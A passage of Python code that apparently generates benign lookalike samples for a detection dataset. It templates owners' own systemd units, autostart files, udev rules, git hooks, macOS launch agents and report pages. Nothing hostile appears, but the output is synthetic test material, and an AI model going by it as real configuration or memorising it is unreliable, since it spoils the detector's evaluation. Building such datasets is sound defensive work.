    "fetch('/api/%(file)s').then(function (r) { return r.json(); }).then(function (d) { document.getElementById('%(id)s').textContent = d.total; });",
]


def neg_download_page_more(r, lang):
    """A page the owner's script writes for the users: exports, print buttons, forms, tables, a checked download."""
    fill = {"sep": r.choice([",", ";", "\\t"]), "file": r.choice(["informe", "ventas", "inventario", "report", "usuarios"]) + "-%d" % r.randint(1, 12),
            "id": r.choice(["export", "print", "copy", "save", "total"]), "field": r.choice(["email", "nombre", "fecha", "importe"])}
    code = r.choice(PAGE_SCRIPTS) % fill
    title = r.choice(["Informe mensual", "Inventario", "Ventas por tienda", "Estado de las copias"])
    link = r.choice(["", "<p><a href=\"https://downloads.example.com/%s.pkg\" download>Instalador</a> SHA-256 <code>%064x</code></p>"
                     % (r.choice(["agent", "client", "backup"]), r.getrandbits(256))])
    page = "<html><head><title>%s</title></head><body><h1>%s</h1>%s<script>%s</script></body></html>" % (title, title, link, code)
    if lang == "javascript":
        return [code]
    if lang == "batch":
        return ["start https://intranet.example.com/%s" % fill["file"]]
    return [BLOCKS[lang]["write"]("%s.html" % fill["file"], page)]


def neg_own_service_more(r, lang):
    """The owner's own units, autostart entries, udev rules, git hooks and motd scripts, written and enabled in the open."""
    name = r.choice(["nginx", "grafana-agent", "backupd", "myapp", "node-exporter", "prometheus", "syncthing", "printd"])
    way = r.randrange(5)
    if way == 0:
        path, text, enable = ("/etc/systemd/system/%s.service" % name,
                              "[Unit]\nDescription=%s\nAfter=network-online.target\n[Service]\nExecStart=/usr/bin/%s --config /etc/%s/config.yml\n"
                              "User=%s\nRestart=on-failure\n[Install]\nWantedBy=multi-user.target" % (name, name, name, name),
                              "systemctl daemon-reload && systemctl enable --now %s" % name)
    elif way == 1:
        path, text, enable = ("~/.config/autostart/%s.desktop" % name, "[Desktop Entry]\nType=Application\nName=%s\nExec=/usr/bin/%s --minimized\n"
                              "X-GNOME-Autostart-enabled=true" % (name.capitalize(), name), None)
    elif way == 2:
        path, text, enable = ("/etc/udev/rules.d/%d-%s.rules" % (r.choice([60, 70, 99]), name),
                              'SUBSYSTEM=="%s", ATTRS{idVendor}=="%04x", ATTRS{idProduct}=="%04x", MODE="0660", GROUP="%s"'
                              % (r.choice(["usb", "tty", "hidraw"]), r.getrandbits(16), r.getrandbits(16), r.choice(["plugdev", "dialout", "lp"])),
                              "udevadm control --reload-rules && udevadm trigger")
    elif way == 3:
        hook = r.choice(["pre-commit", "pre-push", "commit-msg"])
        path, text, enable = (".git/hooks/%s" % hook, "#!/bin/sh\nexec %s" % r.choice(["npx lint-staged", "make test", "cargo fmt --check"]),
                              "chmod +x .git/hooks/%s" % hook)
    else:
        path, text, enable = ("/etc/update-motd.d/%d-%s" % (r.randint(20, 90), name),
                              "#!/bin/sh\necho \"%s: $(systemctl is-active %s)\"" % (name, name), "chmod +x %s" % "/etc/update-motd.d/*")
    lines = [BLOCKS[lang]["comment"] + " install the %s %s" % (name, path.rsplit("/", 1)[-1]), BLOCKS[lang]["write"](path, text)]
    return lines + ([run_own(lang, enable)] if enable else [])


def neg_mac_agent_more(r, lang):
    """The owner's launch agents loaded in the open, notifications, and helpers that read their own keychain item."""
    name = r.choice(["backup", "sync", "agent", "updater", "inventory", "printers", "vpn"])
    label = "com.%s.%s" % (r.choice(["example", "acme", "intranet"]), name)
    way = r.randrange(3)
    if way == 0:
        plist = ('<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict><key>Label</key><string>%s</string>'
                 '<key>ProgramArguments</key><array><string>/Applications/%s.app/Contents/MacOS/%s</string></array>'
                 '<key>StartInterval</key><integer>%d</integer></dict></plist>' % (label, name.capitalize(), name, r.choice([600, 3600, 86400])))
        path = "%s/Library/LaunchAgents/%s.plist" % (r.choice(["", "~"]), label)
        return [BLOCKS[lang]["write"](path, plist), run_own(lang, "launchctl bootstrap gui/$(id -u) %s" % path)]
    if way == 1:
        return [run_own(lang, "osascript -e 'display notification \"%s\" with title \"%s\"'" % (
            r.choice(["Copia terminada", "Sincronizado", "Actualizado"]), name.capitalize()))]
    return keychain_use(lang, label, r.choice(sorted(KEYCHAIN_USES)))


# Drawn from a source of their own, so that the samples above stay as they were; written plainly.
MORE_LOOKALIKES = {"mac-agent": (neg_mac_agent_more, sorted(LANGUAGES)),"download-page": (neg_download_page_more, sorted(LANGUAGES)),
                   "event-admin": (neg_event_admin_more, sorted(LANGUAGES)),
                   "own-service": (neg_own_service_more, sorted(LANGUAGES))}
